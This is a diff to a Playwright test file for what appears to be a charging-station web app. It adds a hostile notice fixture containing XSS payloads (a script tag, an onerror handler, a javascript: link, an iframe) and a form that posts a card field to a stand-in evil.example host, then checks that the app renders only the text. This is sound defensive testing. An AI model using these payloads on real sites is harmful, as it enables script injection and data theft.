@@ -9,6 +9,15 @@ const lockCards = (page: Page) => station(page).locator('.lc-locks__card')
 const footer = (page: Page) => station(page).locator('.lc-list-footer')
 const activeTab = (page: Page) => station(page).locator('.van-tab--active')
 
+/** A station notice whose markup tries to run script, post a form and frame another site. */
+const HOSTILE_NOTICE =
+  '<p>系统升级期间请留意以下事项。</p>' +
+  '<script>window.__noticeScript = true; alert("script")</script>' +
+  '<img src="" onerror="window.__noticeScript = true; alert(\'onerror\')">' +
+  '<p><a href="javascript:alert(\'link\')">查看详情</a></p>' +
+  '<form action="https://evil.example/steal"><input name="card"></form>' +
+  '<iframe src="https://evil.example/frame"></iframe>'
+
 async function openStation(page: Page, stationId: number | string) {
   await page.goto('/')
   await page.goto(`/#/${STATION}?station_id=${stationId}`)
@@ -218,7 +227,11 @@ test.describe('on a station', () => {
     expect(details.at(-1)?.body).toMatchObject({ pile_id: '101' })
   })
 
-  test('notices load ten at a time at a tap, fold out, and the hostile one runs nothing and keeps only its text', async ({ page }) => {
+  test('notices load ten at a time at a tap, fold out, and the hostile one runs nothing and keeps only its text', async ({ page, standin }) => {
+    // the third notice, as a careless editor could let it through
+    await standin.seed('station_notices', [
+      { notice_id: 3, station_id: 1, notice_title: '系统升级公告', notice_time: Date.now() - 2 * 86_400_000, notice_content: HOSTILE_NOTICE },
+    ])
     const dialogs: string[] = []
     const foreign: string[] = []
     page.on('dialog', (dialog) => {
